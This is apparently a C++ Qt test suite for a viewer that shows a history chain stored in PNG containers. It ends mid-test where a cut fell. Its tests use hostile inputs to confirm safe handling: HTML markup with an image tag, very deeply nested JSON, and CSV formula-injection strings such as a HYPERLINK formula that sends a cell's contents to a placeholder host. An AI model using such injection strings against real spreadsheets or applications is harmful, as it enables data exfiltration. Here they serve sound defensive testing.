// The history viewer's window on the offscreen platform, with its dialogs scripted.
#include <QClipboard>
#include <QComboBox>
#include <QDir>
#include <QImage>
#include <QLabel>
#include <QLineEdit>
#include <QMessageBox>
#include <QPlainTextEdit>
#include <QPushButton>
#include <QScrollBar>
#include <QTableView>
#include <QTemporaryDir>
#include <QTextDocument>
#include <QTimer>
#include <QWidget>
#include <QtTest>
#include <fstream>
#include <iostream>
#include <sstream>
#include <utility>
#include <vector>

#include "codec_support/whole_container.hpp"
#include "common/file_drop.hpp"
#include "common/file_watch.hpp"
#include "common/hostile_markup.hpp"
#include "container/container_record.hpp"
#include "container/png/png_reader.hpp"
#include "container_fixtures.hpp"
#include "fixtures/hostile_containers.hpp"
#include "fixtures/png_fixtures.hpp"
#include "sealing/history/history_chain.hpp"
#include "sealing/history/payload.hpp"
#include "sealing/history/receipt_store.hpp"
#include "support/json_text.hpp"
#include "viewer/blockchain_viewer_gui.hpp"
#include "viewer/history_csv.hpp"
#include "viewer/history_display.hpp"
#include "viewer/history_table.hpp"
#include "viewer/receipt_panel.hpp"
#include "viewer/viewer_dialogs.hpp"

using namespace quorb;
using quorb::test::sealed_payload;
using quorb::test::write_container_by_hand;

namespace {

// What a dialog was given. For a file request the message holds the filters.
struct Dialog {
    QString title;
    QString message;
};

// A window whose dialogs only record what they were asked to show.
struct Harness {
    QWidget root;
    std::vector<Dialog> errors;
    std::vector<Dialog> file_requests;  // title and filters
    QString next_choice;
    QString next_save;
    std::vector<QString> suggested_saves;
    BlockchainViewerGUI gui{&root,
                            ViewerDialogs{
                                [this](const QString& t, const QString& m) {
                                    errors.push_back({t, m});
                                },
                                [this](const QString& t, const QString& f) {
                                    file_requests.push_back({t, f});
                                    return next_choice;
                                },
                                [this](const QString&, const QString&, const QString& suggested) {
                                    suggested_saves.push_back(suggested);
                                    return next_save;
                                },
                            }};

    QString load(const QString& path) {
        gui.set_file_path(path);
        gui.load_blockchain();
        finish_load();
        return gui.text()->toPlainText();
    }
    // Loads run on a worker; their result arrives through the event loop.
    void finish_load() {
        QVERIFY(QTest::qWaitFor([this] { return !gui.loading(); }, 20000));
    }
};

// `count` real records a second apart, by users u0, u1, ...; the memo of record
// `altered` is changed afterwards, its hash left as it was.
std::string chain_with_altered_record(int count, int altered) {
    Blockchain chain;
    for (int i = 0; i < count; ++i) {
        Timestamp at;
        at.utc_micros = (1'700'000'000LL + i) * 1'000'000;
        // last_hash links the block to the one before it, so the chain is intact up to here. Even
        // indexes encrypt and odd ones decrypt: record 3 is u3, Decrypt.
        chain.add_block(Block::made_at(at, "d", chain.last_hash(), i % 2 ? "Decrypt" : "Encrypt",
                                       "f", "u" + std::to_string(i), "memo " + std::to_string(i)));
    }
    // The memo changes after the block was made, which is what breaks the chain. Its comma makes
    // the CSV quote the field. A negative index leaves the chain intact.
    if (altered >= 0) chain.chain[static_cast<std::size_t>(altered)].memo = "forged, memo";
    return chain.to_json();
}

// A null timestamp leaves the member out, so the record then begins with data. The hashes are the
// same in each record and do not link up; these records serve the order and the display, not the
// chain check.
Json history_record(Json timestamp, const std::string& memo) {
    Json r = Json::object();
    if (!timestamp.is_null()) r["timestamp"] = std::move(timestamp);
    r["data"] = "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad";
    r["previous_hash"] = "0";
    r["operation_type"] = "Encrypt";
    r["file_hash"] = "ba7816bf8f01cfea414140de5dae2223b00361a396177a9cb410ff61f20015ad";
    r["user"] = "ユーザー";
    r["memo"] = memo;
    r["hash"] = "b29f17898eccbd603e6cbce868795cff713a0c2b04237550b250edb4b3dd26f9";
    return r;
}

// Stored order on purpose out of time order: mixed offsets, one tie, and three
// records whose timestamp gives no instant.
std::string unsorted_chain() {
    // In UTC the readable times are 09:15:42.123456 twice, 09:00:00 (18:00 at +09:00), 09:00:00.5
    // (04:00 at -05:00) and 09:15:43.1. The missing timestamp, the one without a fraction and the
    // number give no instant.
    Json chain = Json::array();
    chain.push_back(history_record("2025-01-31 09:15:42.123456+00:00", "完了"));
    chain.push_back(history_record(nullptr, "no timestamp"));
    chain.push_back(history_record("2025-01-31 18:00:00.000000+09:00", "tokyo 09:00:00Z"));
    chain.push_back(history_record("2025-01-31 09:15:42+00:00", "no fraction"));
    chain.push_back(history_record("2025-01-31 09:15:42.123456+0000", "tie, stored second"));
    chain.push_back(history_record("2025-01-31 04:00:00.5-05:00", "new york 09:00:00.5Z"));
    chain.push_back(history_record(12345, "not a text"));
    chain.push_back(history_record("2025-1-31 9:15:43.1Z", "short fields, Z"));
    return to_stored_json(chain);  // memos and user names as \uXXXX escapes
}

// The three without an instant come first in stored order, then the others by time, the tie again
// in stored order.
const QStringList sorted_memos = {
    "no timestamp",         "no fraction", "not a text",         "tokyo 09:00:00Z",
    "new york 09:00:00.5Z", "完了",        "tie, stored second", "short fields, Z",
};

QStringList memos_of(const Json& records) {
    QStringList memos;
    for (const Json& r : records) memos << QString::fromStdString(r.at("memo").get<std::string>());
    return memos;
}

Json parse_display(const QString& text) {
    return parse_json(text.toStdString());
}

}  // namespace

class ViewerWindowTest : public QObject {
    Q_OBJECT

    QTemporaryDir dir_;

    QString path(const QString& name) const { return dir_.filePath(name); }

    // A real container made by the codec.
    QString sealed(const QString& name, std::string_view chain_section) {
        save_binary_as_png(sealed_payload(chain_section), path(name).toStdString(), "txt");
        return path(name);
    }

  private slots:
    // Each container is written over the one before under the same name and opened in a new
    // window, so one refusal cannot hide another.
    void hostile_containers_show_a_read_error() {
        for (const quorb::test::HostileContainer& hostile : quorb::test::hostile_containers()) {
            const QString png = path("hostile.png");
            hostile.write(png.toStdString());
            Harness h;
            const QString shown = h.load(png);
            // Checked first because QVERIFY2 leaves the test on failure, and errors[0] needs an
            // entry.
            QVERIFY2(h.errors.size() == 1, hostile.name.c_str());
            QCOMPARE(h.errors[0].title, QString("読み込みエラー"));
            QVERIFY2(h.errors[0].message.contains(QString::fromStdString(hostile.refusal)),
                     qPrintable(h.errors[0].message));
            QCOMPARE(shown, QString());
        }
    }

    void window_has_its_title_size_and_widgets() {
        Harness h;
        QCOMPARE(h.root.windowTitle(), QString("Halvaren Blockchain Viewer"));
        QCOMPARE(h.root.size(), QSize(760, 560));
        QCOMPARE(h.root.minimumSize(), QSize(0, 0));

        auto* heading = h.root.findChild<QLabel*>("heading");
        QVERIFY(heading);
        QCOMPARE(heading->text(), QString("Halvaren PNG Blockchain Viewer"));
        QCOMPARE(heading->font().family(), QString("Meiryo"));
        // Where Meiryo is missing, the Japanese families after it (as in the main window).
        QVERIFY(heading->font().families().contains(QString("Noto Sans CJK JP")));
        QCOMPARE(heading->font().pointSize(), 15);
        QVERIFY(heading->font().bold());
        QCOMPARE(h.root.findChild<QPushButton*>("select_button")->text(), QString("PNGを選択"));
        QCOMPARE(h.root.findChild<QPushButton*>("load_button")->text(),
                 QString("ブロックチェーン表示"));
        QCOMPARE(h.root.findChild<QPushButton*>("clear_button")->text(), QString("クリア"));

        QPlainTextEdit* text = h.gui.text();
        QCOMPARE(text->font().family(), QString("Consolas"));
        QVERIFY(text->font().families().contains(QString("DejaVu Sans Mono")));
        QCOMPARE(text->font().pointSize(), 10);
        QCOMPARE(text->lineWrapMode(), QPlainTextEdit::NoWrap);
        QVERIFY(text->isReadOnly());
        QCOMPARE(text->verticalScrollBarPolicy(), Qt::ScrollBarAlwaysOn);
        QVERIFY(text->isAncestorOf(text->verticalScrollBar()));
        auto* below = h.root.findChild<QScrollBar*>("horizontal_scroll_bar");
        QVERIFY(below);
        QVERIFY(!text->isAncestorOf(below));
    }

    void horizontal_bar_below_the_area_scrolls_it() {
        Harness h;
        h.root.show();
        // Bar ranges follow from the laid-out size, so the window has to be on screen first.
        QVERIFY(QTest::qWaitForWindowExposed(&h.root));
        // Lines do not wrap, so 2000 characters in one line are far wider than the 760 pixels of
        // the window.
        h.gui.text()->setPlainText(QString(2000, 'x'));
        QCoreApplication::processEvents();
        QScrollBar* inner = h.gui.text()->horizontalScrollBar();
        auto* below = h.root.findChild<QScrollBar*>("horizontal_scroll_bar");
        QVERIFY(inner->maximum() > 0);
        QCOMPARE(below->maximum(), inner->maximum());
        QCOMPARE(below->pageStep(), inner->pageStep());
        // Both directions are tried: the outer bar moves the text, and scrolling the text moves
        // the outer bar.
        below->setValue(below->maximum() / 2);
        QCOMPARE(inner->value(), below->maximum() / 2);
        inner->setValue(3);
        QCOMPARE(below->value(), 3);
    }

    void icon_is_taken_from_the_working_folder_when_readable() {
        const QString before = QDir::currentPath();
        QTemporaryDir here;
        // The working folder belongs to the whole process, so it is set back at the end for the
        // tests that follow.
        QDir::setCurrent(here.path());
        {
            Harness h;  // no icon.ico: the default icon stays
            QVERIFY(h.root.windowIcon().isNull());
        }
        {
            // The stream is a temporary and closes at the end of the statement, so the file is
            // complete before the window looks for it.
            std::ofstream(QDir(here.path()).filePath("icon.ico").toStdString()) << "not an icon";
            Harness h;
            QVERIFY(h.root.windowIcon().isNull());
        }
        {
            QImage image(16, 16, QImage::Format_ARGB32);
            image.fill(Qt::darkCyan);
            QVERIFY(image.save(QDir(here.path()).filePath("icon.ico"), "ICO"));
            // A new window is needed, as the icon is looked up when it is built.
            Harness h;
            QVERIFY(!h.root.windowIcon().isNull());
        }
        QDir::setCurrent(before);
    }

    // An empty encoder stands for a container made by the codec itself; the others are written by
    // hand under the given encoder name.
    void shows_history_sorted_by_time_for_each_version_data() {
        QTest::addColumn<QString>("encoder");
        QTest::newRow("v1") << QString("Halvaren PNG");
        QTest::newRow("v2") << QString("Halvaren PNG v2");
        QTest::newRow("v3 by hand") << QString("Halvaren PNG v3");
        QTest::newRow("v3 by the codec") << QString();
    }

    void shows_history_sorted_by_time_for_each_version() {
        QFETCH(QString, encoder);
        const std::string chain = unsorted_chain();
        // Makes sure that the stored text really holds escapes, or the check for none in the
        // display would prove nothing.
        QVERIFY(chain.find("\\u5b8c\\u4e86") != std::string::npos);
        QString png;
        if (encoder.isEmpty()) {
            png = sealed("codec.png", chain);
        } else {
            png = path("hand.png");
            write_container_by_hand(png.toStdString(), sealed_payload(chain),
                                    encoder.toStdString());
        }
        Harness h;
        const QString shown = h.load(png);
        QVERIFY2(h.errors.empty(), qPrintable(h.errors.empty() ? "" : h.errors[0].message));

        // The comparison is on the text, not the parsed value, to fix the indentation and the
        // order of the members.
        QVERIFY(shown.startsWith("{\n  \"png_metadata\": {\n    \"compressed_length\": "));
        QVERIFY(!shown.endsWith('\n'));
        // the first record shown is the one without a timestamp
        QVERIFY(shown.contains("\n  \"blockchain\": [\n    {\n      \"data\": "));
        QVERIFY(shown.contains("\"memo\": \"完了\""));
        QVERIFY(shown.contains("\"user\": \"ユーザー\""));
        QVERIFY(!shown.contains("\\u"));

        const Json display = parse_display(shown);
        QCOMPARE(display.size(), std::size_t{2});
        QCOMPARE(display.begin().key(), std::string("png_metadata"));
        // The metadata must be passed on as the codec reads it, with nothing added or left out.
        QCOMPARE(display["png_metadata"], read_png_metadata(png.toStdString()));
        QCOMPARE(memos_of(display["blockchain"]), sorted_memos);
        // Records keep their members and member order; only the records move.
        QCOMPARE(display["blockchain"][5],
                 history_record("2025-01-31 09:15:42.123456+00:00", "完了"));
        // A timestamp of the wrong type counts as no instant for sorting but is shown as the
        // number it was.
        QCOMPARE(display["blockchain"][2]["timestamp"], Json(12345));
    }

    void empty_chain_and_blanks_around_it_show_an_empty_array() {
        Harness h;
        // U+3000 is not a blank in JSON, so it has to be trimmed before parsing.
        const QString shown = h.load(sealed("empty.png", "\u3000\r\n[]\n "));
        QVERIFY(h.errors.empty());
        QVERIFY(shown.endsWith("\n  \"blockchain\": []\n}"));
        QCOMPARE(parse_display(shown)["blockchain"], Json::array());
    }

    void invalid_utf8_bytes_are_dropped_and_the_rest_parsed() {
        Harness h;
        // Two bad bytes lie inside the memo and one after the array. Dropping must come before
        // parsing, and the memo then reads as if they had not been there.
        const QString shown = h.load(sealed("bad-utf8.png", "[{\"memo\": \"完\xff\xc0了\"}]\xfe"));
        QVERIFY(h.errors.empty());
        QCOMPARE(memos_of(parse_display(shown)["blockchain"]), QStringList{"完了"});
    }

    // Runs once before the rows, so the files made here have to last until the last row; they lie
    // in the folder shared by the tests.
    void failed_loads_show_their_dialog_and_clear_the_display_data() {
        QTest::addColumn<QString>("file");
        QTest::addColumn<QString>("title");
        QTest::addColumn<QString>("message");  // empty: any message but an empty one

        auto row = [](const char* name, const QString& file, const char* title,
                      const QString& message = {}) {
            QTest::newRow(name) << file << QString(title) << message;
        };
        row("blank path", " \t\u3000 ", "エラー", "PNGファイルを選択してください。");
        row("missing file", path("missing.png"), "読み込みエラー");
        const QString text_file = path("not-an-image.png");
        std::ofstream(text_file.toStdString()) << "hello";
        row("not an image", text_file, "読み込みエラー");

        // A readable container whose payload has no chain marker: the image is read without
        // trouble, so the dialog has the plain error title and not the one for a failed read.
        const std::string raw_payload = "no marker here, just bytes";
        save_binary_as_png(as_bytes(raw_payload), path("no-marker.png").toStdString());
        row("no marker", path("no-marker.png"), "エラー", "ブロックチェーン情報が見つかりません。");
        row("invalid JSON", sealed("bad-json.png", "[{\"memo\": }]"), "読み込みエラー");
        // Dropping the last bad byte leaves a closing brace after the array, so the rest is still
        // not JSON.
        row("invalid UTF-8 leaving invalid JSON",
            sealed("bad-utf8-json.png", "[{\"memo\": \"x\"}]\xff}"), "読み込みエラー");
        // Taking the text after the last marker would give a valid empty array; the row expects an
        // error instead.
        row("second marker in the chain section",
            sealed("two-markers.png", std::string("[]") + std::string(BLOCKCHAIN_HEADER) + "[]"),
            "読み込みエラー");
        // These are valid JSON, so the parser accepts them and the shape has to be checked
        // separately.
        const QString not_records = "ブロックチェーン情報がJSONオブジェクトの配列ではありません。";
        row("object", sealed("object.png", "{}"), "読み込みエラー", not_records);
        row("array of numbers", sealed("numbers.png", "[1, 2]"), "読み込みエラー", not_records);
        row("text", sealed("text.png", "\"[]\""), "読み込みエラー", not_records);

        // 100000 levels against a bound of 512: the message shows that the depth was what stopped
        // the reader.
        const std::string deep = std::string(100000, '[') + std::string(100000, ']');
        const QString too_deep = "JSON nesting is deeper than 512 levels";
        row("deeply nested chain", sealed("deep-chain.png", "[{\"memo\": " + deep + "}]"),
            "読み込みエラー", too_deep);
        write_container_by_hand(
            path("deep-record.png").toStdString(), sealed_payload("[]"), "Halvaren PNG v3",
            [](Json& r) {  // deep, but within what the fixture can write
                // Json::parse is used here because parse_json would refuse 1500 levels.
                r["note"] = Json::parse(std::string(1500, '[') + std::string(1500, ']'));
            });
        // The same reason arrives wrapped in a longer message, which names the file and the
        // record.
        row("deeply nested record", path("deep-record.png"), "読み込みエラー",
            "Cannot read '" + path("deep-record.png") +
                "': its metadata record is not valid JSON: " + too_deep);

        write_container_by_hand(path("v4.png").toStdString(), sealed_payload("[]"),
                                "Halvaren PNG v4");
        row("later version", path("v4.png"), "読み込みエラー",
            "未対応のencoderです: Halvaren PNG v4");
        write_container_by_hand(path("no-encoder.png").toStdString(), sealed_payload("[]"),
                                "Halvaren PNG v3", [](Json& r) { r.erase("encoder"); });
        // With the member erased, the message ends with an empty name after the colon.
        row("no encoder", path("no-encoder.png"), "読み込みエラー", "未対応のencoderです: ");
    }

    void failed_loads_show_their_dialog_and_clear_the_display() {
        QFETCH(QString, file);
        QFETCH(QString, title);
        QFETCH(QString, message);
        Harness h;
        // A good file comes first, so that there is content for the failure to clear.
        const QString first = h.load(sealed("good.png", unsorted_chain()));
        QVERIFY(h.errors.empty());
        QVERIFY(!first.isEmpty());

        // A load that was tried and failed puts the previous file's content away.
        const bool blank = file.trimmed().isEmpty();
        // A blank path is turned down before a load begins and leaves the display as it was; the 8
        // rows are those of unsorted_chain. Other failures empty the text, the table and the
        // verdict together.
        QCOMPARE(h.load(file), blank ? first : QString());
        QCOMPARE(h.root.findChild<QTableView*>("history_table")->model()->rowCount(),
                 blank ? 8 : 0);
        QCOMPARE(h.root.findChild<QLabel*>("chain_verdict")->text().isEmpty(), !blank);
        QCOMPARE(h.errors.size(), std::size_t{1});
        QCOMPARE(h.errors[0].title, title);
        if (message.isEmpty()) {
            QVERIFY(!h.errors[0].message.isEmpty());
        } else {
            QCOMPARE(h.errors[0].message, message);
        }
    }

    void second_load_replaces_the_display_and_clear_empties_it() {
        Harness h;
        h.load(sealed("first.png", unsorted_chain()));
        Json other = Json::array();
        other.push_back(history_record("2026-01-01 00:00:00.000000+00:00", "only record"));
        // The path has blanks on both sides, one of them U+3000, which must be trimmed before the
        // file is opened.
        const QString second =
            h.load("  " + sealed("second.png", to_stored_json(other)) + "\u3000");
        QVERIFY(h.errors.empty());
        QCOMPARE(memos_of(parse_display(second)["blockchain"]), QStringList{"only record"});
        QVERIFY(!second.contains("完了"));

        h.root.findChild<QPushButton*>("clear_button")->click();
        QCOMPARE(h.gui.text()->toPlainText(), QString());
        h.root.findChild<QPushButton*>("load_button")->click();  // the path is kept
        h.finish_load();
        QCOMPARE(h.gui.text()->toPlainText(), second);
    }

    void select_file_sets_the_path_and_loads_nothing() {
        Harness h;
        h.gui.set_file_path("kept.png");
        h.next_choice = "";  // cancelled
        h.root.findChild<QPushButton*>("select_button")->click();
        QCOMPARE(h.gui.file_path(), QString("kept.png"));

        h.next_choice = sealed("chosen.png", "[]");
        h.gui.select_file();
        QCOMPARE(h.gui.file_path(), h.next_choice);
        QCOMPARE(h.root.findChild<QLineEdit*>("file_path")->text(), h.next_choice);
        QCOMPARE(h.gui.text()->toPlainText(), QString());
        QCOMPARE(h.file_requests.size(), std::size_t{2});
        QCOMPARE(h.file_requests[0].title, QString("暗号化PNGを選択"));
        QCOMPARE(h.file_requests[0].message, QString("PNG files (*.png);;All files (*.*)"));
        QVERIFY(h.errors.empty());
    }

    // A file dropped from a file manager is opened, not inserted as "file:///…" text.
    void dropped_file_is_opened_on_the_entry_and_the_display() {
        Harness h;
        h.root.show();
        QVERIFY(QTest::qWaitForWindowExposed(&h.root));
        const QString first = sealed("dropped1.png", "[]");
        const QString second = sealed("dropped2.png", unsorted_chain());
        const std::pair<QWidget*, QString> drops[] = {
            {h.root.findChild<QLineEdit*>("file_path"), first},
            {h.gui.text()->viewport(), second},
        };
        for (const auto& [target, file] : drops) {
            QVERIFY(quorb::test::drop_file(target, file));
            h.finish_load();
            QCOMPARE(h.gui.file_path(), file);
            QVERIFY(!h.gui.text()->toPlainText().contains("file://"));
            QVERIFY(h.gui.text()->toPlainText().contains("\"png_metadata\""));
        }
        QCOMPARE(memos_of(parse_display(h.gui.text()->toPlainText())["blockchain"]), sorted_memos);
        QVERIFY(h.errors.empty());
    }

    // `Tallyglass FILE`: loaded once the event loop runs; a bad file gets its dialog.
    void file_given_at_start_is_opened() {
        Harness h;
        // The first entry is the program's name, so this list holds no file and nothing is opened.
        open_file_given_at_start(h.gui, {"Tallyglass"});
        const QString file = sealed("at_start.png", unsorted_chain());
        open_file_given_at_start(h.gui, {"Tallyglass", file});
        // Still empty, as the load waits for the event loop, which the next line lets run.
        QCOMPARE(h.gui.text()->toPlainText(), QString());
        QTRY_VERIFY(!h.gui.text()->toPlainText().isEmpty());
        QCOMPARE(h.gui.file_path(), file);
        QCOMPARE(memos_of(parse_display(h.gui.text()->toPlainText())["blockchain"]), sorted_memos);

        Harness missing;
        open_file_given_at_start(missing.gui, {"Tallyglass", path("missing.png")});
        QTRY_COMPARE(missing.errors.size(), std::size_t{1});
        QCOMPARE(missing.errors[0].title, QString("読み込みエラー"));
        // The path stays in the window after the failure, so the user can correct it.
        QCOMPARE(missing.gui.file_path(), path("missing.png"));
    }

    void tab_leaves_the_display_and_the_entry_has_a_name() {
        Harness h;
        h.root.show();
        // Key focus needs an active window; one that is merely visible is not enough.
        QVERIFY(QTest::qWaitForWindowActive(&h.root));
        h.gui.text()->setPlainText("x");
        h.gui.text()->setFocus();
        // Tab must move the focus on, or a keyboard user could not leave the display.
        QTest::keyClick(h.gui.text(), Qt::Key_Tab);
        QVERIFY(!h.gui.text()->hasFocus());
        QCOMPARE(h.gui.text()->toPlainText(), QString("x"));
        QCOMPARE(h.root.findChild<QLineEdit*>("file_path")->accessibleName(),
                 QString("PNGファイル"));
    }

    void the_display_takes_no_typing_but_copies() {
        Harness h;
        h.root.show();
        QVERIFY(QTest::qWaitForWindowActive(&h.root));
        const QString shown = h.load(sealed("typed.png", "[]"));
        h.gui.text()->setFocus();
        // Typing, deleting and pasting are tried in turn, and none may change the text.
        QTest::keyClicks(h.gui.text(), "password");
        QTest::keyClick(h.gui.text(), Qt::Key_Delete);
        QTest::keyClick(h.gui.text(), Qt::Key_V, Qt::ControlModifier);
        QCOMPARE(h.gui.text()->toPlainText(), shown);
        QTest::keyClick(h.gui.text(), Qt::Key_A, Qt::ControlModifier);
        QTest::keyClick(h.gui.text(), Qt::Key_C, Qt::ControlModifier);
        QCOMPARE(QGuiApplication::clipboard()->text(), shown);
    }

    void keyboard_loads_and_clears() {
        Harness h;
        h.root.show();
        QVERIFY(QTest::qWaitForWindowActive(&h.root));
        auto* entry = h.root.findChild<QLineEdit*>("file_path");
        entry->setText(sealed("keys.png", unsorted_chain()));
        entry->setFocus();
        QTest::keyClick(entry, Qt::Key_Return);  // Enter in the path field loads
        h.finish_load();
        QCOMPARE(memos_of(parse_display(h.gui.text()->toPlainText())["blockchain"]), sorted_memos);
        auto* clear = h.root.findChild<QPushButton*>("clear_button");
        clear->setFocus();
        QTest::keyClick(clear, Qt::Key_Return);  // Enter on the focused button clicks it
        QCOMPARE(h.gui.text()->toPlainText(), QString());
        // The shortcuts are sent to the path field, yet act on the window: Alt+L loads, Alt+C
        // clears and Ctrl+O asks for a file.
        QTest::keyClick(entry, Qt::Key_L, Qt::AltModifier);
        h.finish_load();
        QVERIFY(!h.gui.text()->toPlainText().isEmpty());
        QTest::keyClick(entry, Qt::Key_C, Qt::AltModifier);
        QCOMPARE(h.gui.text()->toPlainText(), QString());
        QTest::keyClick(entry, Qt::Key_O, Qt::ControlModifier);
        // next_choice is empty, so the request ends as cancelled and shows no error.
        QCOMPARE(h.file_requests.size(), std::size_t{1});
        QVERIFY(h.errors.empty());
    }

    // User, memo and extension texts in markup: the verdict line, the table's cells and
    // tool tips, the display and the error box show them as characters and load nothing.
    void container_texts_are_shown_as_characters_and_load_nothing() {
        const QString image = path("watched.png");
        QImage picture(8, 8, QImage::Format_RGB32);
        picture.fill(Qt::red);
        QVERIFY(picture.save(image));
        const std::string hostile =
            "<img src=\"" + image.toStdString() + "\"><b>bold</b> &amp; end";
        Blockchain chain;
        for (int i = 0; i < 3; ++i) {
            Timestamp at;
            at.utc_micros = (1'700'000'000LL + i) * 1'000'000;
            chain.add_block(
                Block::made_at(at, "d", chain.last_hash(), "Encrypt", "f", hostile, hostile));
        }
        chain.chain[1].memo += "!";  // breaks the chain at the second record
        const QString png = path("markup.png");
        save_binary_as_png(sealed_payload(chain.to_json()), png.toStdString(), hostile);

        const quorb::test::FileWatch watch(image.toStdString());
        Harness h;
        h.root.show();
        const QString display = h.load(png);
        QVERIFY(display.contains(QString::fromStdString("\"user\": \"<img src=\\\"")));
        auto* verdict = h.root.findChild<QLabel*>("chain_verdict");
        QCOMPARE(verdict->textFormat(), Qt::PlainText);
        QVERIFY2(verdict->text().contains(QString::fromStdString(hostile)),
                 qPrintable(verdict->text()));
        auto* model = h.root.findChild<QTableView*>("history_table")->model();
        QCOMPARE(model->index(0, 1).data().toString(), QString::fromStdString(hostile));
        QCOMPARE(model->index(0, 3).data().toString(), QString::fromStdString(hostile));
        QTextDocument tip;
        tip.setHtml(model->index(0, 4).data(Qt::ToolTipRole).toString());
        QCOMPARE(tip.toPlainText().size(), 64);
        (void)h.root.grab();

        // The real error box.
        bool inspected = false;
        quorb::test::when_box_shows([&](QMessageBox& box) {
            inspected =
                box.textFormat() == Qt::PlainText && box.text() == QString::fromStdString(hostile);
        });
        native_viewer_dialogs(&h.root).show_error("読み込みエラー",
                                                  QString::fromStdString(hostile));
        QVERIFY(inspected);
        QVERIFY(!watch.opened());
    }

    void csv_fields_are_safe_in_a_spreadsheet_data() {
        QTest::addColumn<QString>("text");
        QTest::addColumn<QString>("field");
        QTest::newRow("formula") << QString("=HYPERLINK(\"http://x/?\"&A1,\"y\")")
                                 << QString("\"'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"y\"\")\"");
        QTest::newRow("plus") << QString("+1") << QString("'+1");
        QTest::newRow("minus") << QString("-2+3") << QString("'-2+3");
        QTest::newRow("at") << QString("@SUM(A1)") << QString("'@SUM(A1)");
        QTest::newRow("tab") << QString("\t=1") << QString("'\\t=1");
        QTest::newRow("carriage return") << QString("\r=1") << QString("'\\r=1");
        QTest::newRow("controls inside")
            << QString::fromUtf8("a\nb\x1b[2J\u202ec") << QString("a\\nb\\x1b[2J\\u202ec");
        QTest::newRow("formula sign later") << QString("a=b") << QString("a=b");
        QTest::newRow("separator") << QString("a, b") << QString("\"a, b\"");
        QTest::newRow("empty") << QString() << QString();
    }
    void csv_fields_are_safe_in_a_spreadsheet() {
        QFETCH(QString, text);
        QFETCH(QString, field);
        QCOMPARE(csv_field(text), field);
    }

    // Records of formulas: the file the export writes holds every one as text, is named
    // with ".csv" when the name typed has none, and the dialog starts next to the container.
    void csv_export_of_hostile_records() {
        Blockchain chain;
        const std::string users[] = {
            "=HYPERLINK(\"http://x\",\"y\")", "+1", "-1", "@A1", "\tx", "\rx"};
        for (int i = 0; i < 6; ++i) {
            Timestamp at;
            at.utc_micros = (1'700'000'000LL + i) * 1'000'000;
            chain.add_block(
                Block::made_at(at, "d", chain.last_hash(), "Encrypt", "f", users[i], "=1+1"));
        }
        Harness h;
        h.load(sealed("formulas.v1.png", chain.to_json()));
        h.next_save = path("typed name");
        h.root.findChild<QPushButton*>("export_button")->click();
        QCOMPARE(h.suggested_saves, std::vector<QString>{path("formulas.v1_history.csv")});
        QFile csv(path("typed name.csv"));
        QVERIFY(csv.open(QIODevice::ReadOnly));
        const QStringList lines =
            QString::fromUtf8(csv.readAll()).split("\r\n", Qt::SkipEmptyParts);
        QCOMPARE(lines.size(), 7);
        for (int r = 1; r < lines.size(); ++r) {
            const QString user = lines[r].section(',', 1);  // the rest from the user on
            QVERIFY2(user.startsWith("'") || user.startsWith("\"'"), qPrintable(lines[r]));
            QVERIFY2(lines[r].contains(",Encrypt,'=1+1,"), qPrintable(lines[r]));
        }
    }

    void table_shows_rows_order_verdict_and_csv() {
        Harness h;
        h.load(sealed("table.png", chain_with_altered_record(5, 2)));
        auto* table = h.root.findChild<QTableView*>("history_table");
        auto* model = table->model();
        auto* verdict = h.root.findChild<QLabel*>("chain_verdict");
        // The model holds the rows as shown, sorted and filtered, so its row numbers are not those
        // of the stored chain.
        QCOMPARE(model->rowCount(), 5);
        QCOMPARE(model->columnCount(), 5);
        QCOMPARE(h.root.findChild<QLabel*>("record_count")->text(), QString("5 件"));
        // Newest first by default.
        QCOMPARE(model->index(0, 1).data().toString(), QString("u4"));
        QCOMPARE(model->index(0, 2).data().toString(), QString("Encrypt"));
        QCOMPARE(model->index(1, 2).data().toString(), QString("Decrypt"));
        QCOMPARE(model->index(4, 1).data().toString(), QString("u0"));
        QVERIFY(model->index(0, 0).data().toString().contains("(UTC"));
        QCOMPARE(model->index(0, 4).data().toString().size(), 12);
        // The chain check's result, naming the record that breaks it, in red.
        QVERIFY2(verdict->text().startsWith("チェーン検証：エラー ― 3 番目の記録（"),
                 qPrintable(verdict->text()));
        // The verdict counts from 1 in stored order: index 2 is named as the third record.
        QVERIFY(verdict->text().contains("、u2）"));
        QVERIFY(verdict->styleSheet().contains("#b42318"));
        // Among five rows the altered record is in row 2 in either order, newest first or oldest
        // first.
        QVERIFY(model->index(2, 3).data(Qt::ForegroundRole).isValid());  // the broken row
        QVERIFY(!model->index(0, 3).data(Qt::ForegroundRole).isValid());

        h.root.findChild<QComboBox*>("order")->setCurrentIndex(1);  // oldest first
        QCOMPARE(model->index(0, 1).data().toString(), QString("u0"));

        // Filter by user or text; the CSV holds the shown rows in the shown order.
        h.root.findChild<QLineEdit*>("filter")->setText("FORGED");
        // FORGED finds the memo "forged, memo", so case does not matter.
        QCOMPARE(model->rowCount(), 1);
        QCOMPARE(h.root.findChild<QLabel*>("record_count")->text(), QString("5 件中 1 件"));
        // The text ends with a line break, and SkipEmptyParts drops the empty piece after it,
        // leaving the header and one row.
        const QStringList lines = h.gui.table().csv().split("\r\n", Qt::SkipEmptyParts);
        QCOMPARE(lines.size(), 2);
        QCOMPARE(lines[0], QString("日時,ユーザー,操作,メモ,ハッシュ"));
        QVERIFY(lines[1].contains(",u2,Encrypt,\"forged, memo\","));
        h.root.findChild<QLineEdit*>("filter")->clear();

        h.next_save = path("history.csv");
        h.root.findChild<QPushButton*>("export_button")->click();
        QFile csv(path("history.csv"));
        QVERIFY(csv.open(QIODevice::ReadOnly));
        const QByteArray bytes = csv.readAll();
        // The three bytes are the UTF-8 byte order mark, by which spreadsheet programs recognise
        // the encoding.
        QVERIFY(bytes.startsWith("\xEF\xBB\xBF日時,"));
        // One header and five rows, each with its line end.
        QCOMPARE(bytes.count("\r\n"), 6);

        // An intact chain says so in green.
        h.load(sealed("intact.png", chain_with_altered_record(3, -1)));
        QCOMPARE(verdict->text(), QString("チェーン検証：正常（すべての記録がつながっています）"));
        QVERIFY(verdict->styleSheet().contains("#1a7f37"));
        QCOMPARE(model->rowCount(), 3);
    }

    // Under the verdict: how much of the error-correction margin the damage used, also
    // where damage beyond repair made the load fail, and a record recovered from pixels.
    void health_figure_stands_under_the_verdict() {
        Harness h;
        const QString png = sealed("health.png", chain_with_altered_record(40, -1));
        auto* health = h.root.findChild<QLabel*>("container_health");
        h.load(png);
        QVERIFY2(
